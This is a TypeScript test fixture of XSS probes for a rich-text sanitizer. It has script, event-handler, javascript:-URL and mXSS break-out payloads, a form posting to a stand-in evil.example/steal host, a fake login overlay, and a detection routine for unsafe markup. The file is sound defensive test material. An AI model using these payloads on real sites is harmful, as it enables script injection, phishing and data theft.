// Injection probes for the rich-text helper, shared by the unit test (happy-dom)
// and the end-to-end run in Chromium. A payload that runs sets window.__xss to
// its probe's name; `unsafeBits` lists what the drawn markup still holds that
// could run script, leave the app, load from elsewhere or cover the screen.

export interface Probe {
  /**
   * Pairs a table of markup samples with a checker for the page drawn from them. Most samples
   * embed a statement built by one small helper, so a flag left on the window tells which payload
   * ran. The checker walks the elements below a root, first by tag name and then by attribute, and
   * answers one text per finding; an empty list means nothing matched. The two signs complement
   * each other: the flag shows that something ran, the list shows what remained even though
   * nothing ran.
   */
  name: string;
  text: string;
}

/**
 * The statement holds no blank and no double quote, so it fits a quoted attribute as well as the
 * unquoted `onerror=` ones, where a blank would end the value. Keep new marks free of blanks and
 * quotes for that reason. The iframe samples put `parent.` in front, which sets the flag on the
 * outer page instead of the frame's own window.
 */
const ran = (name: string) => `window.__xss='${name}'`;

/**
 * The mark given to `ran` is a short key, not the `name` field: 'javascript: link' sets 'js-link',
 * and 'object and embed' carries two marks. Samples without `ran`, such as the overlay or the
 * app's classes, can be judged by `unsafeBits` but never set the flag. Some texts are left
 * unclosed, so their result depends on how the HTML parser repairs the tree.
 */
export const PROBES: Probe[] = [
  { name: 'script element', text: `<p>停水通知</p><script>${ran('script')}</script>` },
  { name: 'onerror on a picture', text: `<img src="x" onerror="${ran('onerror')}">` },
  { name: 'unquoted handler', text: `<img src=x onerror=${ran('unquoted')}>` },
  { name: 'javascript: link', text: `<a href="javascript:${ran('js-link')}">详情</a>` },
  { name: 'javascript: link with entities and a tab', text: `<a href="jav&#x09;ascript&colon;${ran('js-entity')}">详情</a>` },
  { name: 'javascript: picture source', text: `<img src="javascript:${ran('js-src')}">` },
  { name: 'data: page in a link', text: `<a href="data:text/html,&lt;script&gt;${ran('data-link')}&lt;/script&gt;">看</a>` },
  { name: 'svg onload', text: `<svg onload="${ran('svg')}"><circle r="5"></circle></svg>` },
  { name: 'script inside svg', text: `<svg><script>${ran('svg-script')}</script></svg>` },
  { name: 'svg link', text: `<svg><a xlink:href="javascript:${ran('svg-link')}"><text y="10">点</text></a></svg>` },
  { name: 'iframe', text: `<iframe src="javascript:parent.${ran('iframe')}"></iframe>` },
  { name: 'iframe srcdoc', text: `<iframe srcdoc="&lt;script&gt;parent.${ran('srcdoc')}&lt;/script&gt;"></iframe>` },
  { name: 'object and embed', text: `<object data="javascript:${ran('object')}"></object><embed src="javascript:${ran('embed')}">` },
  {
    name: 'form sent elsewhere',
    text: `<form action="https://evil.example/steal" method="post" target="_top"><input name="q"><button formaction="javascript:${ran('formaction')}">送出</button><input type="submit" value="提交"></form>`,
  },
  {
    name: 'autofocus handler',
    text: `<input autofocus onfocus="${ran('onfocus')}"><select onchange="${ran('onchange')}"><option>1</option></select>`,
  },
  { name: 'details ontoggle', text: `<details open ontoggle="${ran('ontoggle')}"><summary>x</summary></details>` },
  { name: 'media handlers', text: `<video><source onerror="${ran('video')}"></video><audio src="x" onerror="${ran('audio')}"></audio>` },
  { name: 'body onload', text: `<body onload="${ran('body')}"><p>x</p></body>` },
  {
    name: 'meta refresh and base',
    text: `<meta http-equiv="refresh" content="0;url=javascript:${ran('meta')}"><base href="https://evil.example/">`,
  },
  {
    name: 'covering overlay by style',
    text: '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">系统升级，请重新登录</div>',
  },
  {
    name: 'style loading from elsewhere',
    text: '<p style="color:red;background-image:url(https://evil.example/t.png)">x</p><p style="width:expression(alert(1))">y</p>',
  },
  { name: 'escaped style property', text: '<p style="b\\61 ckground:url(https://evil.example/e.png);col\\6f r:red">x</p>' },
  {
    name: 'style sheet and link',
    text: '<style>.app{display:none}</style><link rel="stylesheet" href="https://evil.example/s.css"><p>x</p>',
  },
  { name: 'classes of the app', text: '<div class="ui-toast win win--full">假提示</div>' },
  { name: 'math mglyph', text: `<math><mi><mglyph><style><img src=x onerror=${ran('mglyph')}>` },
  { name: 'noscript break-out', text: `<noscript><p title="</noscript><img src=x onerror=${ran('noscript')}>"></noscript>` },
  { name: 'svg style break-out', text: `<svg></p><style><a id="</style><img src=1 onerror=${ran('svg-style')}>">` },
  { name: 'template content', text: `<template><img src=x onerror=${ran('template')}></template>` },
];

/** what the drawn markup still holds that it must not */
export function unsafeBits(root: Element): string[] {
  const found: string[] = [];
  // Tags missing here, such as img, a and input, may stay in the markup; the second pass judges
  // them by their attributes.
  const forbidden = 'script, iframe, frame, object, embed, svg, math, style, link, meta, base, template, button, video, audio, details';
  for (const el of root.querySelectorAll(forbidden)) found.push(`<${el.localName}>`);
  // Descendants only: attributes on `root` itself are not looked at.
  for (const el of root.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase();
      // browsers skip blanks and control characters inside a scheme
      const value = [...attr.value]
        .filter((c) => c.charCodeAt(0) > 0x20)
        .join('')
        .toLowerCase();
      if (name.startsWith('on')) found.push(`${el.localName}[${name}]`);
      // Links are exempt because a target is expected on them and has its own check below; the
      // scheme test on the next line still reads their values.
      if (['action', 'formaction', 'method', 'target', 'srcdoc', 'xlink:href', 'autofocus'].includes(name) && el.localName !== 'a')
        found.push(`${el.localName}[${name}]`);
      // Anchored at the start, so `data:image` passes while `data:text/html` is reported. The
      // entity sample reaches the DOM as `jav`, a tab, `ascript:` and matches once the tab is
      // filtered out.
      if (/^(javascript|vbscript|data:text)/.test(value)) found.push(`${el.localName}[${name}=${value.slice(0, 20)}]`);
      // Blanks are already gone, so `color:red; width:50%` is tested as `color:red;width:50%` and
      // reported, while `max-width:50%` passes because width must follow the start or a semicolon.
      // A backslash is enough for a finding, since CSS escapes can spell a property name.
      if (name === 'style' && /url|expression|position|\\|z-index|(^|;)(width|height):/.test(value))
        found.push(`${el.localName}[style=${value}]`);
      if (name === 'class' && /ui-|win/.test(value)) found.push(`${el.localName}[class=${value}]`);
    }
    if (el.localName === 'a' && el.hasAttribute('href') && el.getAttribute('target') !== '_blank') found.push('a without target _blank');
    // A missing type counts as '' and passes, as browsers treat it as a text field.
    if (el.localName === 'input' && !['text', 'radio', 'checkbox', 'date', 'hidden', ''].includes(el.getAttribute('type') ?? ''))
      found.push(`input[type=${el.getAttribute('type')}]`);
  }
  return found;
}
